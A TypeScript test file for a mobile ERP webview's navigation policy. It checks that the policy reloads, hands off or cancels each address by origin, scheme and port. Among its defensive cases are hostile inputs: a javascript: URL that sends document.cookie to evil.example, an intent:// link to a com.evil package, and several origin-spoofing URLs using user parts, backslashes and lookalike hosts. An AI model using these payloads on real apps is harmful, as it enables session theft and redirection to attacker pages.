import {
  navigationPolicy,
  type NavigationDecision,
  type PolicyContext,
  type PolicyEffect,
} from '../../src/Webviewscreen/navigationPolicy';

/**
 * Each field feeds different rules: serverOrigin is compared as scheme, host and port together,
 * and the website rule opens storedUrl with a slash added, so /web becomes /web/.
 */
const context: PolicyContext = {
  serverOrigin: 'https://erp.example.com',
  storedUrl: 'https://erp.example.com/web',
  mapServiceHost: 'maps.example.net',
  appStoreHost: 'store.example.org',
};

/**
 * Equal to serverOrigin above; the rows built on it count as server pages for that reason, so the
 * two must change together.
 */
const server = 'https://erp.example.com';
const nothing: PolicyEffect = { kind: 'nothing' };
const accountList: PolicyEffect = { kind: 'accountList' };
/**
 * The tab gets the address as it was requested, query included, except in the website rule.
 */
const tab = (address: string): PolicyEffect => ({ kind: 'browserTab', address });

const cases: [string, string, NavigationDecision, PolicyEffect][] = [
  ['sign-in page', `${server}/web/login`, 'none', accountList],
  ['sign-in page that also holds tel:', `${server}/web/login?next=tel:123`, 'none', accountList],
  [
    'contact card',
    `${server}/web/partner/7/vcard`,
    'none',
    { kind: 'contactCard', address: `${server}/web/partner/7/vcard` },
  ],
  ['app store', 'https://store.example.org/apps/1', 'cancel', { kind: 'storeLinksDialog' }],
  ['point of sale', `${server}/pos/ui?config_id=1`, 'none', nothing],
  ['point of sale with web?config', `${server}/pos/ui/web?config`, 'none', nothing],
  ...[
    'post_closing_cash_details',
    'close_session_from_ui',
    'update_closing_control_state_session',
    'web?reload',
    'web?config',
    'web?#menu_id',
    'web#action=point',
  ].map((text): [string, string, NavigationDecision, PolicyEffect] => [
    `inside the client: ${text}`,
    `${server}/${text}=1`,
    'allow',
    nothing,
  ]),
  [
    'map service, even with &view_type=',
    'https://maps.example.net/maps?q=x&view_type=list',
    'cancel',
    tab('https://maps.example.net/maps?q=x&view_type=list'),
  ],
  ['sign-out', `${server}/web/session/logout?redirect=/`, 'none', accountList],
  ['directions', `${server}/maps/dir/a/b`, 'cancel', tab(`${server}/maps/dir/a/b`)],
  ...[
    '/account/export_zip_documents?ids=1',
    '/account/download_invoice_attachments/1',
    '/web/content/55?download=true',
  ].map((path): [string, string, NavigationDecision, PolicyEffect] => [
    `fetched with the session: ${path}`,
    server + path,
    'cancel',
    { kind: 'serverFile', address: server + path },
  ]),
  // Another origin's files and exports only go to the tab, which carries no session.
  ...[
    'https://evil.example/account/export_zip_documents?ids=1',
    'https://evil.example/account/download_invoice_attachments/1',
    'https://evil.example/web/content/55?download=true',
    'http://erp.example.com/web/content/55',
    'https://erp.example.com:8443/web/content/55',
  ].map((address): [string, string, NavigationDecision, PolicyEffect] => [
    `a foreign file: ${address}`,
    address,
    'cancel',
    tab(address),
  ]),
  ...['/my/orders/12', '/social/facebook', '/social/twitter', '/social/linkedin'].map(
    (path): [string, string, NavigationDecision, PolicyEffect] => [
      `browser tab: ${path}`,
      server + path,
      'cancel',
      tab(server + path),
    ],
  ),
  ['website', `${server}/website/force/1`, 'cancel', tab('https://erp.example.com/web/')],
  [
    'list view',
    `${server}/odoo/action-1?a=1&view_type=list`,
    'none',
    { kind: 'viewTypeAndReload' },
  ],
  [
    'mail',
    'mailto:a@example.com',
    'cancel',
    { kind: 'linkOpener', address: 'mailto:a@example.com' },
  ],
  ['phone', 'tel:+3212345', 'cancel', { kind: 'linkOpener', address: 'tel:+3212345' }],
  ['a page of the server', `${server}/odoo/discuss`, 'none', { kind: 'reload' }],
  [
    'the server in upper case, its port written',
    'HTTPS://ERP.example.COM:443/odoo',
    'none',
    { kind: 'reload' },
  ],
  ['an outside page', 'https://elsewhere.example/page', 'cancel', nothing],
  [
    'an outside page that names the server in its query',
    'https://elsewhere.example/?next=erp.example.com',
    'cancel',
    nothing,
  ],
  [
    'an outside page that names the server in its path',
    'https://elsewhere.example/erp.example.com/odoo',
    'cancel',
    nothing,
  ],
  [
    'a host that merely starts with the server host',
    'https://erp.example.com.evil.example/',
    'cancel',
    nothing,
  ],
  ['an address without a host', 'about:blank', 'cancel', nothing],
  ['the sign-in page with a user part', 'https://u@erp.example.com/web/login', 'none', accountList],
  // The server's own rules act only on the server's host; elsewhere the later rules decide.
  ...[
    'https://evil.example/web/login',
    'https://evil.example/web/partner/7/vcard',
    'https://evil.example/pos/ui',
    'https://evil.example/web?reload',
    'https://evil.example/post_closing_cash_details',
    'https://evil.example/web/session/logout?redirect=/',
    'https://evil.example/x?a=1&view_type=list',
    'https://erp.example.com.evil.example/web/login',
    'https://erp.example.com@evil.example/web/login',
    // Another scheme or port of the server's host is another origin.
    'http://erp.example.com/web/login',
    'http://ERP.example.com:8069/web/login',
    'https://erp.example.com:8443/web/login',
    'https://erp.example.com./web/login',
    'https://evil.example\\@erp.example.com/web/login',
  ].map((address): [string, string, NavigationDecision, PolicyEffect] => [
    `a foreign page: ${address}`,
    address,
    'cancel',
    nothing,
  ]),
  [
    'a foreign contact card that a later rule sends to the tab',
    'https://evil.example/vcard/web/content/1',
    'cancel',
    tab('https://evil.example/vcard/web/content/1'),
  ],
  [
    'a foreign sign-in page naming a phone number',
    'https://evil.example/web/login?next=tel:1',
    'cancel',
    nothing,
  ],
];

test.each(cases)('%s', (_name, address, decision, effect) => {
  expect(navigationPolicy(address, context)).toEqual({ decision, effect });
});

describe('only a mail or phone address goes to another app', () => {
  const handedOver = (address: string): [string, NavigationDecision, PolicyEffect] => [
    address,
    'cancel',
    { kind: 'linkOpener', address },
  ];
  const notHandedOver = (
    address: string,
    decision: NavigationDecision = 'cancel',
    effect: PolicyEffect = nothing,
  ): [string, NavigationDecision, PolicyEffect] => [address, decision, effect];

  test.each([
    handedOver('mailto:a@example.com?subject=Quote%2012'),
    handedOver('MAILTO:a@example.com'),
    handedOver('Tel:+32%2012%2034'),
    handedOver('tel:+3212345'),
    notHandedOver('https://evil.example/login?next=mailto:'),
    notHandedOver('https://evil.example/hotel:/deals'),
    notHandedOver('javascript:fetch(`//evil.example/${document.cookie}`)//mailto:'),
    notHandedOver('intent://scan/#Intent;scheme=tel:;package=com.evil;end'),
    handedOver('mailto:josé@example.com'),
    // The server's own page that mentions one is the server's page.
    notHandedOver(`${server}/odoo/contacts?call=tel:123`, 'none', { kind: 'reload' }),
  ])('%s', (address, decision, effect) => {
    expect(navigationPolicy(address, context)).toEqual({ decision, effect });
  });
});

test('the website rule without a stored address hands the tab an address it refuses', () => {
  expect(navigationPolicy(`${server}/website/force/1`, { ...context, storedUrl: null })).toEqual({
    decision: 'cancel',
    effect: tab('null/'),
  });
});

// Every address here contains the server's host, yet none has its origin. The first differs in
// scheme, the second in scheme and port, and intent: and javascript: are schemes of their own. In
// the last one a backslash counts as a slash, so the host ends at evil.example and the rest is
// path.
test.each([
  ['a plain-http page of the https server', 'http://erp.example.com/odoo'],
  ['the server host on another port', 'http://ERP.example.com:8069/odoo'],
  ['an app link naming the server host and port', 'intent://erp.example.com:443/odoo#Intent;end'],
  ['a script address naming the server host', 'javascript://erp.example.com:1/%0Aalert(1)'],
  ['a backslash before a user part', 'https://evil.example\\@erp.example.com/odoo'],
])('%s is not the server and is not loaded', (_name, address) => {
  expect(navigationPolicy(address, context)).toEqual({ decision: 'cancel', effect: nothing });
});

test('a plain-http IPv4 server is its own origin, port included', () => {
  // The host is the same in both addresses below, so the port alone decides: 8069 matches and
  // reloads, 8070 is an outside page. storedUrl still names the other server, which does not
  // affect the reload.
  const ipv4 = { ...context, serverOrigin: 'http://10.0.0.5:8069' };
  expect(navigationPolicy('http://10.0.0.5:8069/odoo', ipv4).effect).toEqual({ kind: 'reload' });
  expect(navigationPolicy('http://10.0.0.5:8070/odoo', ipv4).effect).toEqual(nothing);
});

test('with no server origin, pages are cancelled instead of reloaded', () => {
  // Under the shared context this address would reload. Without an origin no address counts as the
  // server's, so it ends like an outside page.
  expect(navigationPolicy(`${server}/odoo`, { ...context, serverOrigin: null })).toEqual({
    decision: 'cancel',
    effect: nothing,
  });
});
